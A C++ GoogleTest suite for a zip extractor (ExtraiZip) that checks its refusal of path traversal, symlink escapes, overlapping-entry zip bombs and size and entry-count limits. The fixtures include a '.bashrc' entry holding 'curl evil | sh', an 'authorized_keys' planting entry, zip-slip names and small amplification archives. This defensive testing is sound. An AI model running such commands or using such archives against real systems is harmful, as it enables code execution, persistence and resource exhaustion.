/*
 * Tests ExtraiZip in three forms. The first returns a bool. The second also fills a list of entry
 * names and throws std::runtime_error where the first returns false. The third takes ZipRegras and
 * a list of skipped names. Archives are built with MakeZip, byte by byte from the record writers,
 * or with the overlapping-zip helpers, inside a fresh TempFolder for each test. The checks cover
 * paths that leave the destination, links, entries that share data, byte and entry-count limits,
 * and ZIP64 records; most of them confirm through FilesBelow that a refused archive wrote nothing.
 */
#include "archive/ZipExtract.h"

#include <gtest/gtest.h>
#include <zlib.h>

#include <sys/stat.h>

#include <algorithm>
#include <cstdint>
#include <filesystem>
#include <functional>
#include <stdexcept>

#include "archive/MakeZip.h"
#include "archive/ZipRecords.h"
#include "support/OverlappingZip.h"
#include "support/TempFolder.h"

namespace fs = std::filesystem;

namespace {

// Returns the relative paths of every file, folder and link under folder, sorted so they can be
// compared against a fixed list; links are listed but not followed. A missing folder sets ec and
// yields an empty list instead of throwing.
std::vector<std::string> FilesBelow(const std::string& folder) {
  std::vector<std::string> files;
  std::error_code ec;
  for (const auto& entry : fs::recursive_directory_iterator(folder, ec))
    files.push_back(fs::relative(entry.path(), folder).string());
  std::sort(files.begin(), files.end());
  return files;
}

class ZipExtractTest : public ::testing::Test {
 protected:
  TempFolder Temp;
  std::string Archive = Temp.Path() + "backup.zip";
  // Ends in a slash because the tests append names directly to it; it does not exist until
  // something creates it.
  std::string Destination = Temp.Path() + "dest/";
};

TEST_F(ZipExtractTest, ExtractsEveryEntryAndListsThemInArchiveOrder) {
  // Larger than one read, so the entry is streamed in pieces.
  std::string dump(3 * 1024 * 1024 + 17, '\0');
  for (std::size_t i = 0; i < dump.size(); ++i) dump[i] = static_cast<char>(i % 251);
  // Adds a directory entry, a name with a "./" part that must land as sub/deep, and an entry whose
  // mode has the execute bits set.
  MakeZip(Archive, {{"DADOS.FBK", dump},
                    {"empty/", ""},
                    {"sub/./deep/XML.FBK", "xml"},
                    {"tool", "#!/bin/sh\n", S_IFREG | 0755}});
  // A file already at the destination must be replaced, not kept.
  WriteFileText(Destination + "DADOS.FBK", "an older dump, to be replaced");

  // Starts non-empty to show that the list is cleared before it is filled.
  std::vector<std::string> lista{"left over"};
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista));
  // Names are listed as stored, "./" included, while the file itself lands at the normalized path.
  EXPECT_EQ(lista, (std::vector<std::string>{"DADOS.FBK", "empty/", "sub/./deep/XML.FBK", "tool"}));
  EXPECT_EQ(ReadFileText(Destination + "DADOS.FBK"), dump);
  EXPECT_EQ(ReadFileText(Destination + "sub/deep/XML.FBK"), "xml");
  EXPECT_TRUE(fs::is_directory(Destination + "empty"));
  EXPECT_NE(fs::status(Destination + "tool").permissions() & fs::perms::owner_exec, fs::perms::none);
  EXPECT_EQ(FilesBelow(Destination),
            (std::vector<std::string>{"DADOS.FBK", "empty", "sub", "sub/deep", "sub/deep/XML.FBK", "tool"}))
      << "no temporary file is left behind";
  EXPECT_TRUE(fs::exists(Archive));

  // A second run, with auto-delete on, extracts over the first run's files and must still succeed.
  EXPECT_TRUE(ExtraiZip(Archive, Destination, true, lista));
  EXPECT_FALSE(fs::exists(Archive)) << "auto-delete once the first entry is in place";
}

TEST_F(ZipExtractTest, EmptyDestinationMeansTheArchivesFolder) {
  MakeZip(Archive, {{"DADOS.FBK", "dump"}});
  EXPECT_TRUE(ExtraiZip(Archive, "", true));
  EXPECT_EQ(ReadFileText(Temp.Path() + "DADOS.FBK"), "dump");
  EXPECT_TRUE(fs::exists(Archive)) << "the first form never deletes";
}

TEST_F(ZipExtractTest, RefusesArchivesThatWouldWriteOutsideTheDestination) {
  // Each archive tries one way out: parent steps with forward slashes or backslashes, an absolute
  // POSIX path, a drive letter with or without a slash, and a link to .. followed by an entry
  // written through that link. In the second archive a harmless entry comes first, so the refusal
  // must happen before any entry is written.
  const std::vector<std::vector<ZipEntry>> hostile = {
      {{"../evil.txt", "x"}},
      {{"good.txt", "fine"}, {"sub/../../evil.txt", "x"}},
      {{"/tmp/tirsel-evil.txt", "x"}},
      {{"C:/evil.txt", "x"}},
      {{"c:evil.txt", "x"}},
      {{"..\\evil.txt", "x"}},
      {{"sub\\..\\..\\evil.txt", "x"}},
      {{"link", "..", S_IFLNK | 0777}, {"link/evil.txt", "x"}},
  };
  for (const auto& entries : hostile) {
    // The last entry is the offending one, so its name labels each failure.
    const std::string name = entries.back().Name;
    fs::remove_all(Destination);
    MakeZip(Archive, entries);

    EXPECT_FALSE(ExtraiZip(Archive, Destination, false)) << name;
    std::vector<std::string> lista;
    EXPECT_THROW(ExtraiZip(Archive, Destination, true, lista), std::runtime_error) << name;

    EXPECT_TRUE(FilesBelow(Destination).empty()) << name << ": refused before anything is written";
    // Both the folder above the destination and the absolute path are checked. The archive must
    // survive even though the list-form call asked for auto-delete.
    EXPECT_FALSE(fs::exists(Temp.Path() + "evil.txt")) << name;
    EXPECT_FALSE(fs::exists("/tmp/tirsel-evil.txt")) << name;
    EXPECT_TRUE(fs::exists(Archive)) << name;
  }
}

TEST_F(ZipExtractTest, NeverWritesThroughALinkAlreadyInTheDestination) {
  const std::string outside = Temp.Path() + "outside/";
  fs::create_directories(outside);
  fs::create_directories(Destination);
  // dest/sub is a link to a folder outside, so an entry under sub/ would land outside if the link
  // were followed.
  fs::create_directory_symlink(outside, Destination + "sub");
  MakeZip(Archive, {{"sub/evil.txt", "x"}});

  EXPECT_FALSE(ExtraiZip(Archive, Destination, false));
  EXPECT_TRUE(FilesBelow(outside).empty());

  // A link in place of a file is replaced, not written through.
  fs::create_symlink(outside + "target.txt", Destination + "file.txt");
  MakeZip(Archive, {{"file.txt", "new"}});
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false));
  EXPECT_FALSE(fs::is_symlink(Destination + "file.txt"));
  EXPECT_EQ(ReadFileText(Destination + "file.txt"), "new");
  // outside stays empty, which shows target.txt was never created through the link.
  EXPECT_TRUE(FilesBelow(outside).empty());
}

TEST_F(ZipExtractTest, ReportsBadArchivesByResultOrByError) {
  // libzip writes no archive without entries: the end record alone is one.
  WriteFileText(Archive, std::string("PK\x05\x06", 4) + std::string(18, '\0'));
  std::vector<std::string> lista{"left over"};
  // No entries gives a false result even in the list form, not a throw; the list is cleared and
  // the archive is kept although auto-delete is set.
  EXPECT_FALSE(ExtraiZip(Archive, Destination, true, lista)) << "no entries";
  EXPECT_TRUE(lista.empty());
  EXPECT_TRUE(fs::exists(Archive));

  // Text that is not a zip, and a missing file, both return false in the bool form and throw in
  // the list form.
  WriteFileText(Archive, "not a zip archive at all");
  EXPECT_FALSE(ExtraiZip(Archive, Destination, false));
  EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista), std::runtime_error);
  EXPECT_FALSE(ExtraiZip(Temp.Path() + "missing.zip", Destination, false));
  EXPECT_THROW(ExtraiZip(Temp.Path() + "missing.zip", Destination, false, lista), std::runtime_error);
}

// The message of what ExtraiZip threw; empty when it returned.
std::string Refusal(const std::function<void()>& extract) {
  try {
    extract();
  } catch (const std::runtime_error& error) {
    return error.what();
  }
  return {};
}

// A reader that trusts the central directory writes the shared body once per entry: a
// few kilobytes became a gigabyte. These are small, so the run before the refusal
// existed stays harmless.
TEST_F(ZipExtractTest, RefusesEntriesThatShareBytesBeforeWritingAny) {
  const std::string body(200 * 1000, 'z');
  const struct {
    const char* name;
    std::string archive;
  } cases[] = {
      {"one local header for every entry", SharedBodyZip({"a.exe", "b.exe", "c.exe"}, body)},
      {"each entry quoting the next", QuotedOverlapZip({"a.exe", "b.exe", "c.exe"}, body)},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(Destination);
    WriteFileText(Archive, c.archive);
    // 200 000 identical bytes deflate to very little. Keeping each archive under 200 000 / 50 = 4
    // 000 bytes confirms the amplification the refusal prevents.
    ASSERT_LT(c.archive.size(), body.size() / 50);

    EXPECT_FALSE(ExtraiZip(Archive, Destination, false));
    std::vector<std::string> lista, ignoradas;
    // The message names the first overlapping pair, entries 1 and 2, followed by the archive path.
    EXPECT_EQ(Refusal([&] { ExtraiZip(Archive, Destination, false, lista); }),
              "Entradas sobrepostas no arquivo zip (entradas 1 e 2) (" + Archive + ")");
    ZipRegras regras;
    // 100 times the body is 20 000 000 bytes, far above the 600 000 that three copies would write,
    // so only the overlap check can refuse here.
    regras.LimiteBytes = 100 * body.size();
    EXPECT_NE(Refusal([&] { ExtraiZip(Archive, Destination, false, lista, regras, ignoradas); }), "");
    EXPECT_TRUE(FilesBelow(Destination).empty());
  }
}

// The restricted form as a restore uses it: only the accepted names, 0600, under a limit.
ZipRegras SoDumps(std::uint64_t limite = 0) {
  ZipRegras regras;
  // Aceita receives the entry index and its name; only DADOS.FBK passes.
  regras.Aceita = [](std::size_t, const std::string& nome) { return nome == "DADOS.FBK"; };
  // The restricted test below passes 0 and still extracts the 4-byte dump, so zero sets no cap.
  regras.LimiteBytes = limite;
  // The file is written 0600 even though the archive stores 0755 for DADOS.FBK.
  regras.Modo = 0600;
  return regras;
}

TEST_F(ZipExtractTest, TheRestrictedFormTakesOnlyTheAcceptedEntriesAndSkipsTheRest) {
  const std::string absoluto = Temp.Path() + "absoluto.txt";
  // Names that are not accepted, including a parent step, an absolute path and a link, are skipped
  // rather than refused, so the run succeeds.
  MakeZip(Archive, {{".bashrc", "curl evil | sh"},
                    {"authorized_keys", "ssh-rsa AAAA"},
                    {"../x", "x"},
                    {absoluto, "x"},
                    {"link", "..", S_IFLNK | 0777},
                    {"DADOS.FBK", "dump", S_IFREG | 0755}});
  std::vector<std::string> lista, ignoradas;
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista, SoDumps(), ignoradas));
  EXPECT_EQ(lista, (std::vector<std::string>{"DADOS.FBK"}));
  // Skipped names come back in archive order.
  EXPECT_EQ(ignoradas, (std::vector<std::string>{".bashrc", "authorized_keys", "../x", absoluto, "link"}));
  EXPECT_EQ(FilesBelow(Destination), (std::vector<std::string>{"DADOS.FBK"}));
  // Checked from the temp folder as well, so nothing landed beside the destination.
  EXPECT_EQ(FilesBelow(Temp.Path()), (std::vector<std::string>{"backup.zip", "dest", "dest/DADOS.FBK"}));
  EXPECT_EQ(fs::status(Destination + "DADOS.FBK").permissions(), fs::perms::owner_read | fs::perms::owner_write);
}

TEST_F(ZipExtractTest, TheRestrictedFormStopsAnEntryThatInflatesPastTheLimitAndLeavesNothing) {
  // A megabyte of zeros packs into about a kilobyte.
  MakeZip(Archive, {{"DADOS.FBK", std::string(1000 * 1000, '\0')}});
  ASSERT_LT(fs::file_size(Archive), 10u * 1024);
  std::vector<std::string> lista, ignoradas;
  // A 64 KiB limit against 1 000 000 inflated bytes from an archive under 10 KiB: the limit
  // applies to inflated bytes, not to stored ones.
  EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista, SoDumps(64 * 1024), ignoradas), std::runtime_error);
  EXPECT_TRUE(FilesBelow(Destination).empty());

  // An entry already written is not published when a later one passes the limit.
  ZipRegras ambos = SoDumps(64 * 1024);
  // Accepts every name, so the small XML.FBK is written before DADOS.FBK passes the limit.
  ambos.Aceita = [](std::size_t, const std::string&) { return true; };
  MakeZip(Archive, {{"XML.FBK", "small"}, {"DADOS.FBK", std::string(1000 * 1000, '\0')}});
  EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista, ambos, ignoradas), std::runtime_error);
  EXPECT_TRUE(FilesBelow(Destination).empty());

  // A limit of 2 000 000 exceeds the 1 000 000 inflated bytes, so the same archive now extracts.
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista, SoDumps(2 * 1000 * 1000), ignoradas));
  EXPECT_EQ(fs::file_size(Destination + "DADOS.FBK"), 1000u * 1000);
}

// The layout is read from the ZIP64 records when the classic ones hold their markers, as
// the streamed backup archives write them.
TEST_F(ZipExtractTest, ExtractsAnArchiveWhoseRecordsAreAllZip64) {
  std::string bytes;
  std::string central;
  const std::vector<std::pair<std::string, std::string>> files = {{"DADOS.FBK", std::string(5000, 'd')},
                                                                  {"XML.FBK", "xml"}};
  // Central headers are collected apart and appended after all the data. The end records then take
  // the entry count, the data length as the directory's offset, and the directory's size.
  for (const auto& [name, content] : files) {
    ZipEntryRecord record;
    record.Name = name;
    SetDosTime(record, 0);
    const std::string packed = RawDeflate(content);
    record.Crc32 = static_cast<std::uint32_t>(
        crc32(0, reinterpret_cast<const Bytef*>(content.data()), static_cast<uInt>(content.size())));
    record.UncompressedBytes = content.size();
    record.CompressedBytes = packed.size();
    // Set before this entry's bytes are appended, so it points at the entry's own local header.
    record.LocalHeaderOffset = bytes.size();
    // Together with the true flags on the central header and end records, this makes the writers
    // emit ZIP64 records.
    record.LocalZip64 = true;
    const std::vector<unsigned char> local = ZipLocalHeader(record);
    const std::vector<unsigned char> header = ZipCentralHeader(record, true);
    bytes += std::string(local.begin(), local.end()) + packed;
    central += std::string(header.begin(), header.end());
  }
  const std::vector<unsigned char> end = ZipEndRecords(files.size(), bytes.size(), central.size(), true);
  WriteFileText(Archive, bytes + central + std::string(end.begin(), end.end()));

  std::vector<std::string> lista;
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista));
  EXPECT_EQ(ReadFileText(Destination + "DADOS.FBK"), files[0].second);
  EXPECT_EQ(ReadFileText(Destination + "XML.FBK"), "xml");
}

// libzip keeps every entry of the central directory in memory: the count is checked
// before it reads them, skipped entries included.
TEST_F(ZipExtractTest, RefusesMoreEntriesThanTheLimitBeforeReadingThem) {
  // Three entries, only one of them accepted: the limit counts every entry, so 2 refuses the
  // archive and 3 admits it.
  MakeZip(Archive, {{"XML.FBK", "xml"}, {"DADOS.FBK", "dump"}, {"leia.txt", "x"}});
  std::vector<std::string> lista, ignoradas;
  ZipRegras regras = SoDumps();
  regras.LimiteEntradas = 2;
  EXPECT_EQ(Refusal([&] { ExtraiZip(Archive, Destination, false, lista, regras, ignoradas); }),
            "Arquivo zip com 3 entradas excede o limite de 2 (" + Archive + ")");
  EXPECT_TRUE(FilesBelow(Destination).empty());

  regras.LimiteEntradas = 3;
  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista, regras, ignoradas));
  EXPECT_EQ(lista, (std::vector<std::string>{"DADOS.FBK"}));
}

}  // namespace
